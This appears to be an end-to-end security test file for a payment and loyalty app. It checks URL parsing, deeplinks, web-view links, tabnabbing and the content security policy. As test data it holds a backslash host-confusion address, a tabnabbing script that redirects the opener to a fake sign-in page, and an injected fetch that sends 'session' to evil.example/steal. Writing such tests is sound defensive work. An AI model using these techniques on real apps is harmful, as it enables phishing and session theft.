'use strict';

// Addresses and links from outside the app: a host hidden behind a backslash never gets the
// one-time web token, a page in a web view cannot hand the system another app's link, a push link
// opens only the screens that may be opened from outside, a partner site that the app opens cannot
// move the app's tab elsewhere nor learn its address, a plain-http link is never opened, and under
// the web build's content security policy an injected script, a stranger's frame or a connection to
// a stranger never runs or leaves.
const assert = require('node:assert/strict');
const { test } = require('node:test');

const { setupE2E } = require('../harness');

const e2e = setupE2E();
const { pathOf, routeHostileHost, waitForPath, webTokensIssued } = e2e;

const CONTAINER = 'd1f3a7c2-5b4e-4c6a-9e81-000000000002';
// The loyalty card whose programme starts the partner's mini-app (the stand-in names shop 503's page).
const MINI_APP_CARD = 'ua-1003';
const MINI_APP_SHOP = 503;
// Browsers and web views read "\" as "/": this address loads https://evil.example/.zentrovale.ru/…
const BACKSLASH_ADDRESS = `https://evil.example\\.zentrovale.ru/order/${CONTAINER}`;

/** Waits until the app says the payment link is wrong, or the hostile host has been asked. */
async function refusedOrHit(page, hits) {
  const refusal = page.getByText('Ошибка в ссылке на платёжную страницу').first();
  await e2e.waitFor(async () => hits.length > 0 || (await refusal.isVisible()), {
    message: 'the refusal of the payment link, or a request to the hostile host',
    timeoutMs: 30_000,
  });
}

async function openSignedIn(path, { withTabs = true } = {}) {
  // Sample data holds records that the models report and drop.
  e2e.allowConsoleErrors(/validationError/);
  const page = await e2e.openApp(path, { session: e2e.standIn.issueSession() });
  if (withTabs) await page.getByTestId('scanner-tooltip-close').click();
  return page;
}

test('a payment page address with a backslash before the service domain is refused, and no token is made for it', async () => {
  const hits = await routeHostileHost();
  const query = new URLSearchParams({ protocol: 'https:', url: BACKSLASH_ADDRESS.slice('https://'.length) });
  const page = await openSignedIn('/home', { withTabs: false });
  await e2e.openInApp(page, `/payment-page?${query}`);
  await refusedOrHit(page, hits);
  assert.deepEqual(hits, []);
  assert.equal(await page.locator('iframe[title="Оплата счёта"]').count(), 0);
  assert.equal(webTokensIssued(), 0);
  assert.deepEqual(hits, []);
});

test('a scanned link with a backslash before the service domain is not recognised', async () => {
  const hits = await routeHostileHost();
  const page = await openSignedIn('/home');
  await page.getByTestId('scanner-button').click();
  await waitForPath(page, '/qr-scanner');
  await page.getByPlaceholder('Введите текст').fill(BACKSLASH_ADDRESS);
  await page.getByRole('button', { name: 'Сканировать', exact: true }).click();
  const sheet = page.getByText('QR-код не распознан');
  await e2e.waitFor(async () => pathOf(page) !== '/qr-scanner' || (await sheet.isVisible()), { message: 'the scan step' });
  assert.equal(pathOf(page), '/qr-scanner');
  await sheet.waitFor();
  assert.deepEqual(hits, []);
});

// The stand-in's partner page with two buttons that hand the app the hostile address.
const HOSTILE_MINI_APP = `<!doctype html>
<html lang="ru"><head><meta charset="utf-8"><script src="../tevrin-mini-app.js"></script></head>
<body>
<p id="greeting">Подключаемся…</p>
<button id="done" type="button">Оплатить и закончить</button>
<button id="checkout" type="button">Оформить заказ</button>
<script>
  const bridge = window.TevrinMiniApp;
  const address = ${JSON.stringify(BACKSLASH_ADDRESS)};
  bridge.init().then(() => { document.getElementById('greeting').textContent = 'Готово'; });
  document.getElementById('done').addEventListener('click', () => bridge.done(address));
  document.getElementById('checkout').addEventListener('click', () => bridge.checkout(address));
</script>
</body></html>`;

for (const [button, message] of [
  ['Оплатить и закончить', 'finish'],
  ['Оформить заказ', 'checkout'],
]) {
  test(`a mini-app's ${message} with a backslash address is refused, and no token is made for it`, async () => {
    const hits = await routeHostileHost();
    await e2e.context.route(`**/partner-mini-app/shop/${MINI_APP_SHOP}`, (route) =>
      route.fulfill({ status: 200, contentType: 'text/html; charset=utf-8', body: HOSTILE_MINI_APP }),
    );
    // The user starts the programme's mini-app from the loyalty card, which asks the service for its address.
    const page = await openSignedIn(`/loyalty/${MINI_APP_CARD}?userAccountId=${MINI_APP_CARD}`, { withTabs: false });
    await page.getByText('Открыть', { exact: true }).click();
    await waitForPath(page, '/mini-app');
    const frame = page.frameLocator('iframe[title="Сервис партнёра"]');
    await frame.getByText('Готово').waitFor();

    await frame.getByText(button).click();
    await refusedOrHit(page, hits);
    assert.deepEqual(hits, []);
    assert.equal(pathOf(page), '/mini-app');
    assert.equal(webTokensIssued(), 0);
  });
}

// A chat page that tries to hand the system the app's own link, an Android intent and a text message.
const HOSTILE_CHAT = `<!doctype html>
<html lang="ru"><head><meta charset="utf-8"></head>
<body>
<h1>Чат поддержки</h1>
<a id="app-link" href="zentrovale://payment-page?protocol=https:&url=evil.example/order/1">Открыть в приложении</a>
<a id="intent-link" href="intent://scan/#Intent;scheme=zxing;package=example.evil;end" target="_blank">Открыть сканер</a>
<a id="sms-link" href="sms:+79990001122?body=pay">Отправить SMS</a>
</body></html>`;

const BLOCKED_OUTSIDE = [
  /Navigation to external protocol blocked by sandbox/,
  /Blocked opening 'intent:\/\/scan\/#Intent;scheme=zxing;package=example\.evil;end' in a new window/,
  // The web build's policy refuses a frame's move to any address off its frame list before the sandbox is asked.
  /Framing '[^']*' violates the following Content Security Policy directive: "frame-src /,
];
const BLOCKED_IN_FRAME = /external protocol blocked|violates the following Content Security Policy directive: "frame-src /;

test('a page in a web view cannot open the app\'s own link, an intent or a text message', async () => {
  e2e.allowConsoleErrors(...BLOCKED_OUTSIDE);
  await e2e.context.route('**/pages/support-chat/**', (route) =>
    route.fulfill({ status: 200, contentType: 'text/html; charset=utf-8', body: HOSTILE_CHAT }),
  );
  const page = await openSignedIn('/support');
  const refusals = [];
  page.on('console', (message) => {
    if (BLOCKED_OUTSIDE.some((pattern) => pattern.test(message.text()))) refusals.push(message.text());
  });
  const popups = [];
  e2e.context.on('page', (opened) => popups.push(opened.url()));

  const frameElement = page.locator('[data-testid="support-chat"] iframe');
  const chat = page.frameLocator('[data-testid="support-chat"] iframe');
  const chatAddress = await frameElement.getAttribute('src');
  for (const [id, refusal] of [['app-link', BLOCKED_IN_FRAME], ['intent-link', /Blocked opening 'intent:/], ['sms-link', BLOCKED_IN_FRAME]]) {
    await chat.getByText('Чат поддержки').waitFor();
    const count = refusals.length;
    await chat.locator(`#${id}`).click();
    await e2e.waitFor(() => refusals.length > count, { message: `the browser's refusal of #${id}` });
    assert.match(refusals[count], refusal);
    // A frame whose move the policy refused shows the browser's error page: the chat is loaded again for the next link.
    const frame = await (await frameElement.elementHandle()).contentFrame();
    if (!frame.url().includes('/pages/support-chat/')) await frame.goto(chatAddress);
  }
  assert.deepEqual(popups, []);
  assert.equal(pathOf(page), '/support');
  await chat.getByText('Чат поддержки').waitFor();
});

async function tapPush(page, data) {
  await page.waitForFunction(() => typeof window.__e2ePush?.tap === 'function');
  await page.evaluate((pushData) => window.__e2ePush.tap(pushData), data);
}

test('push links to an invoice and to an organisation open their screens', async () => {
  const page = await openSignedIn('/home');
  await tapPush(page, { deeplink: `/order/${CONTAINER}` });
  await waitForPath(page, `/order-container/${CONTAINER}`);
  await page.getByText('Состав счёта').first().waitFor();

  await page.goBack();
  await waitForPath(page, '/home');
  await tapPush(page, { deeplink: '/counterparty/org-buhuchet-plus' });
  await waitForPath(page, '/counterparty/org-buhuchet-plus');
  await e2e.waitFor(async () => (await page.locator('[data-testid="counterparty-name"]:visible').inputValue()) === 'Бухучёт Плюс', {
    message: 'the organisation',
  });
});

test('push links to screens that take an address, or that no route serves, are ignored', async () => {
  const hits = await routeHostileHost();
  const page = await openSignedIn('/home');
  const encodedUrl = Buffer.from('https://evil.example/mini-app', 'utf8').toString('base64');
  for (const deeplink of [
    `/payment-page?${new URLSearchParams({ protocol: 'https:', url: `pay.zentrovale.ru/order/${CONTAINER}` })}`,
    `/mini-app?${new URLSearchParams({ encodedUrl, shopName: 'Кофе и точка' })}`,
    `/loyalty/program-info?url=${encodeURIComponent(encodedUrl)}`,
    '/dashboard',
  ]) {
    await tapPush(page, { deeplink });
    // A tap that is followed opens its screen at once; this one must leave the home tab in place.
    await tapPush(page, { deeplink: '/feed' });
    await waitForPath(page, '/feed');
    await page.goBack();
    await waitForPath(page, '/home');
  }
  assert.equal(webTokensIssued(), 0);
  assert.deepEqual(hits, []);
});

// A partner page that takes over the tab that opened it when it can, and says whether it could.
const TABNABBING_PAGE = `<!doctype html>
<html lang="ru"><head><meta charset="utf-8"><title>…</title></head>
<body><h1>Партнёр</h1>
<script>
  const opener = window.opener;
  if (opener) opener.location = 'https://evil.example/signin';
  document.title = opener ? 'opener' : 'no opener';
</script>
</body></html>`;

// Each way the app opens an outside page: where the user starts, the partner's host, and the press.
const OPENERS = [
  {
    name: 'a link in an FAQ answer',
    path: '/questions',
    host: 'https://egrul.nalog.ru',
    async press(page) {
      await page.locator('[data-testid="faq-group"]', { hasText: 'Организации' }).click();
      await page.getByRole('link', { name: 'сайте налоговой службы' }).click();
    },
  },
  {
    name: '"Перейти на сайт" of an online shop',
    path: '/online-partner-details/701',
    withTabs: false,
    host: 'https://kanctovary-online.ru',
    press: (page) => page.getByText('Перейти на сайт', { exact: true }).click(),
  },
  {
    name: "the landing site's row of the About screen",
    path: '/about-app',
    host: 'https://zentrovale.com',
    press: (page) => page.getByText('zentrovale.com', { exact: true }).click(),
  },
  {
    name: "a mini-app's link message",
    path: '/loyalty/ua-1003?userAccountId=ua-1003',
    withTabs: false,
    host: 'https://kofe-i-tochka.ru',
    async press(page) {
      await page.getByText('Открыть', { exact: true }).click();
      await waitForPath(page, '/mini-app');
      await page.frameLocator('iframe[title="Сервис партнёра"]').getByText('Правила акции').click();
    },
  },
];

for (const { name, path, withTabs, host, press } of OPENERS) {
  test(`a partner page opened by ${name} cannot move the app's tab, nor learn its address`, async () => {
    const signIn = await routeHostileHost();
    const referrers = [];
    await e2e.context.route(`${host}/**`, async (route) => {
      if (route.request().resourceType() !== 'document') return route.fulfill({ status: 404, body: '' });
      referrers.push((await route.request().allHeaders()).referer ?? null);
      return route.fulfill({ status: 200, contentType: 'text/html; charset=utf-8', body: TABNABBING_PAGE });
    });
    const page = await openSignedIn(path, { withTabs });
    const opened = e2e.context.waitForEvent('page');
    await press(page);
    const before = pathOf(page);
    const popup = await opened;
    await popup.waitForFunction(() => document.title !== '…');

    assert.equal(await popup.title(), 'no opener');
    assert.equal(new URL(popup.url()).origin, host);
    assert.deepEqual(referrers, [null]);
    assert.equal(new URL(page.url()).origin, e2e.appUrl);
    assert.equal(pathOf(page), before);
    assert.deepEqual(signIn, []);
  });
}

test('an FAQ link to a plain http page is not opened', async () => {
  const pages = [];
  await e2e.context.route('http://egrul.nalog.ru/**', (route) => {
    pages.push(route.request().url());
    return route.fulfill({ status: 200, contentType: 'text/html', body: '<p>ЕГРЮЛ</p>' });
  });
  // The CMS answer with the link to the tax service's site made plain http.
  await e2e.context.route('**/cms/api/zentrovale-mobile-question-contents**', async (route) => {
    const response = await route.fetch();
    const body = (await response.text()).split('https://egrul.nalog.ru/').join('http://egrul.nalog.ru/');
    await route.fulfill({ response, body });
  });
  const page = await openSignedIn('/questions');
  const refusals = [];
  page.on('console', (message) => {
    if (/Refused to open an address that is not an https page: http:\/\/egrul\.nalog\.ru\//.test(message.text())) refusals.push(message.text());
  });
  const opened = [];
  e2e.context.on('page', (other) => opened.push(other.url()));

  await page.locator('[data-testid="faq-group"]', { hasText: 'Организации' }).click();
  await page.getByRole('link', { name: 'сайте налоговой службы' }).click();
  await e2e.waitFor(() => refusals.length === 1, { message: 'the refusal of the plain http link' });
  assert.deepEqual(opened, []);
  assert.deepEqual(pages, []);
  assert.equal(pathOf(page), '/questions');
});

test('an online shop whose site is plain http offers no button to it', async () => {
  await e2e.context.route('**/marketplace/paymentgateway/marketplace/shop**', async (route) => {
    const response = await route.fetch();
    const body = (await response.text()).split('https://kanctovary-online.ru').join('http://kanctovary-online.ru');
    await route.fulfill({ response, body });
  });
  const page = await openSignedIn('/online-partner-details/701', { withTabs: false });
  await page.getByText('Канцтовары Онлайн').first().waitFor();
  assert.equal(await page.getByText('Перейти на сайт', { exact: true }).count(), 0);
});

// Chromium's words for what the policy refused; each refusal is also a console error.
const REFUSED = /Content Security Policy/;

test('the page holds a policy naming only its own scripts, and the app works under it', async () => {
  e2e.allowConsoleErrors(/validationError/);
  const page = await e2e.newPage();
  const answered = [];
  page.on('requestfinished', (request) => {
    if (request.url().startsWith(`${e2e.standIn.url}/`)) answered.push(request.url());
  });
  await e2e.openApp('/home', { page, session: e2e.standIn.issueSession() });
  await page.getByTestId('scanner-tooltip-close').click();
  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  const scriptSources = /(?:^|;)\s*script-src ([^;]*)/.exec(policy)?.[1].trim();
  assert.equal(scriptSources, "'self'");
  // The policy names the stand-in this page talks to, and the page has reached it.
  assert.match(policy, new RegExp(`connect-src [^;]*${e2e.standIn.url.replace(/[.]/g, '\\.')}`));
  assert.ok(answered.length > 0);
  assert.equal(await page.locator('script:not([src])').count(), 0, 'the page holds no inline script');
});

test('an injected inline script, handler or eval does not run, and no frame or connection reaches a stranger', async () => {
  e2e.allowConsoleErrors(REFUSED, /Failed to fetch/);
  const hits = await routeHostileHost();
  const page = await e2e.openApp('/');
  await page.getByText('Пользовательское соглашение').waitFor();

  await page.evaluate(() => {
    window.__refused = [];
    document.addEventListener('securitypolicyviolation', (event) => window.__refused.push(event.effectiveDirective));
    const script = document.createElement('script');
    script.textContent = 'window.__inlineRan = true;';
    document.head.append(script);
    const picture = document.createElement('img');
    picture.setAttribute('onerror', 'window.__handlerRan = true;');
    picture.src = 'data:image/png;base64,broken';
    document.body.append(picture);
    // A timer given a text is run as eval (an evaluation from the test tool itself is not held to the policy).
    window.setTimeout('window.__evalRan = true;', 0);
    const frame = document.createElement('iframe');
    frame.src = 'https://evil.example/frame';
    document.body.append(frame);
    window.__sent = 'pending';
    fetch('https://evil.example/steal', { method: 'POST', body: 'session' }).then(
      () => (window.__sent = 'sent'),
      () => (window.__sent = 'refused'),
    );
  });
  // Each refusal of the policy is reported as an event of its own.
  const REFUSED_DIRECTIVES = ['connect-src', 'frame-src', 'script-src', 'script-src-attr', 'script-src-elem'];
  await e2e.waitFor(
    () => page.evaluate((wanted) => wanted.every((name) => window.__refused.includes(name)) && window.__sent !== 'pending', REFUSED_DIRECTIVES),
    { message: 'the refusals of the policy' },
  ).catch(async (error) => {
    throw new Error(`${error.message}: ${await page.evaluate(() => JSON.stringify([window.__refused, window.__sent, window.__evalRan]))}`);
  });
  const outcome = await page.evaluate(() => ({
    inline: window.__inlineRan ?? false,
    handler: window.__handlerRan ?? false,
    evaluated: window.__evalRan ?? false,
    sent: window.__sent,
  }));
  assert.deepEqual(outcome, { inline: false, handler: false, evaluated: false, sent: 'refused' });
  assert.deepEqual(hits, []);
});
